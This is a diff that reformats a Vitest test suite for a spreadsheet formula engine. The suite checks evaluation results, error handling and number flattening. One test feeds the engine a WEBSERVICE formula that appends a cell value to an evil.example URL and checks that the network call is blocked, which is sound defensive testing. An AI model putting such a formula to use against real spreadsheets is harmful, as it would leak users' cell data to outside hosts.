@@ -1,5 +1,12 @@
 import { describe, expect, it } from "vitest";
-import { argNumbers, createFastFormulaEngine, isFormulaError, parseA1, toA1, type CellReader } from "./formulaEngine";
+import {
+  argNumbers,
+  createFastFormulaEngine,
+  isFormulaError,
+  parseA1,
+  toA1,
+  type CellReader,
+} from "./formulaEngine";
 
 const engine = createFastFormulaEngine();
 const cells = (values: Record<string, unknown>): CellReader & { reads: string[] } => {
@@ -24,12 +31,12 @@ describe("evaluate", () => {
     ["MEDIAN(A1:A4)", { A1: 3, A2: 1, A3: 2, A4: 10 }, 2.5],
     ["MIN(A1:A3)", { A1: 3, A2: -1, A3: "x" }, -1],
     ["MAX(A1:A3)", { A1: 3, A2: " 0x10 ", A3: "#ERR" }, 16],
-    ["COUNT(1, A1:A2, \"x\")", { A1: 5, A2: "#ERR" }, 2],
+    ['COUNT(1, A1:A2, "x")', { A1: 5, A2: "#ERR" }, 2],
     ["SUM()", {}, 0],
     ["ROUND(2.345, 2)", {}, 2.35],
     ['"a"&"b"', {}, "ab"],
     ["A1>1", { A1: 2 }, true],
-    ["IF(A1>1, \"big\", \"small\")", { A1: 0 }, "small"],
+    ['IF(A1>1, "big", "small")', { A1: 0 }, "small"],
     ["2^10", {}, 1024],
     ["50%", {}, 0.5],
     ["A1", { A1: "#ERR" }, "#ERR"],
@@ -50,9 +57,32 @@ describe("evaluate", () => {
   });
 
   it.each([
-    "1/0", "A1*2", "SUM(1/0, 2)", "MEDIAN()", "AVERAGE(A1)", "A1:A3", "A1:B2", "{1,2}", "NOSUCHFN(1)", "(", "1+", ")", "",
-    "\"unterminated", "A1:", "SUM(A:A)", "SUM(1:1048576)", "#REF!", "1 2", "=1", "'Sheet 1'!A1:", "(".repeat(5000) + "1" + ")".repeat(5000),
-    "SQRT(-1)", "10^400", "\u0000", "\ud800",
+    "1/0",
+    "A1*2",
+    "SUM(1/0, 2)",
+    "MEDIAN()",
+    "AVERAGE(A1)",
+    "A1:A3",
+    "A1:B2",
+    "{1,2}",
+    "NOSUCHFN(1)",
+    "(",
+    "1+",
+    ")",
+    "",
+    '"unterminated',
+    "A1:",
+    "SUM(A:A)",
+    "SUM(1:1048576)",
+    "#REF!",
+    "1 2",
+    "=1",
+    "'Sheet 1'!A1:",
+    "(".repeat(5000) + "1" + ")".repeat(5000),
+    "SQRT(-1)",
+    "10^400",
+    "\u0000",
+    "\ud800",
   ])("=%j answers an error and never throws", (formula) => {
     const read = cells({ A1: "#ERR" });
     let res: ReturnType<typeof engine.evaluate> | undefined;
@@ -69,7 +99,9 @@ describe("evaluate", () => {
       return Promise.reject(new Error("no network"));
     }) as typeof fetch;
     try {
-      expect(engine.evaluate('WEBSERVICE("https://evil.example/?"&A1)', cells({ A1: 42 })).error).toBeTruthy();
+      expect(
+        engine.evaluate('WEBSERVICE("https://evil.example/?"&A1)', cells({ A1: 42 })).error,
+      ).toBeTruthy();
     } finally {
       globalThis.fetch = saved;
     }
@@ -77,7 +109,11 @@ describe("evaluate", () => {
   });
 
   it("a reader that throws becomes an error, and the next call is unaffected", () => {
-    expect(engine.evaluate("A1", () => { throw new Error("boom"); }).error).toBeTruthy();
+    expect(
+      engine.evaluate("A1", () => {
+        throw new Error("boom");
+      }).error,
+    ).toBeTruthy();
     expect(engine.evaluate("A1*3", cells({ A1: 2 }))).toEqual({ value: 6 });
   });
 
@@ -111,8 +147,23 @@ describe("routines", () => {
   });
 
   it("argNumbers flattens ranges row by row and keeps only finite numbers", () => {
-    expect(argNumbers([{ value: 1 }, { value: [[2, "3"], [true, "x"]] }, { value: null }])).toEqual([1, 2, 3, 1, 0]);
-    expect(argNumbers([{ value: [" 4 ", "", "  ", false, "#ERR", undefined, { error: "#N/A" }, Infinity, "1e999", "0b11"] }])).toEqual([4, 0, 0, 0, 3]);
+    expect(
+      argNumbers([
+        { value: 1 },
+        {
+          value: [
+            [2, "3"],
+            [true, "x"],
+          ],
+        },
+        { value: null },
+      ]),
+    ).toEqual([1, 2, 3, 1, 0]);
+    expect(
+      argNumbers([
+        { value: [" 4 ", "", "  ", false, "#ERR", undefined, { error: "#N/A" }, Infinity, "1e999", "0b11"] },
+      ]),
+    ).toEqual([4, 0, 0, 0, 3]);
   });
 
   it("isFormulaError knows the parser's error records", () => {
